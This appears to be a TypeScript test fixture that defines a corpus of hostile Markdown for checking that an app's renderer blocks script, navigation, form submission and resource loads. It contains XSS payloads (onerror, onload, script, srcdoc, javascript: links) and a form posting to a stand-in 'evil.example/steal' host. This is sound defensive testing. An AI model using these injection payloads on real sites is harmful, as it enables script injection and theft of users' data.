/** Where the corpus's relative pictures, sounds and videos point: on the app's own origin. */
export const HOSTILE_RESOURCES = '/hostile-resource/';

/**
 * Server Markdown that tries to run script, navigate the app's view, submit a form or make the app
 * load from its own origin; every script that runs counts itself in `window.__pwned`, every load asks
 * for a path under `HOSTILE_RESOURCES`. Its links are named so a test can tap each; only "外部链接" is
 * a web address.
 */
export const HOSTILE_MARKDOWN = [
  '# 公告',
  '<img src="x" onerror="window.__pwned=(window.__pwned||0)+1">',
  '<script>window.__pwned=(window.__pwned||0)+1</script>',
  '<svg onload="window.__pwned=(window.__pwned||0)+1"><circle r="5"></circle></svg>',
  '<iframe src="/" onload="window.__pwned=(window.__pwned||0)+1"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '[脚本链接](javascript:window.__pwned=1)',
  '<a href="javascript:window.__pwned=1">HTML脚本链接</a>',
  '<a href="/?route=/dev/gallery">站内链接</a>',
  '<form action="https://evil.example/steal"><button>提交表单</button></form>',
  `![图片](${HOSTILE_RESOURCES}markdown.png)`,
  `<img src="${HOSTILE_RESOURCES}picture.png">`,
  `<img srcset="${HOSTILE_RESOURCES}srcset.png 2x">`,
  `<picture><source srcset="${HOSTILE_RESOURCES}source.png"><img src="${HOSTILE_RESOURCES}fallback.png"></picture>`,
  `<video src="${HOSTILE_RESOURCES}video.mp4" poster="${HOSTILE_RESOURCES}poster.png"><track src="${HOSTILE_RESOURCES}track.vtt"></video>`,
  `<audio src="${HOSTILE_RESOURCES}sound.mp3" autoplay></audio>`,
  `<svg><image href="${HOSTILE_RESOURCES}svg.png"></image><filter><feImage href="${HOSTILE_RESOURCES}filter.png"></feImage></filter></svg>`,
  `<table background="${HOSTILE_RESOURCES}table.png"><tr><td>表格</td></tr></table>`,
  '[外部链接](https://outside.example/news)',
].join('\n\n');

/** The links of the corpus that must open nothing. */
export const HOSTILE_LINKS = ['脚本链接', 'HTML脚本链接', '站内链接'];

/** The one web link of the corpus, and where it leads. */
export const OUTSIDE_LINK = { name: '外部链接', url: 'https://outside.example/news' };
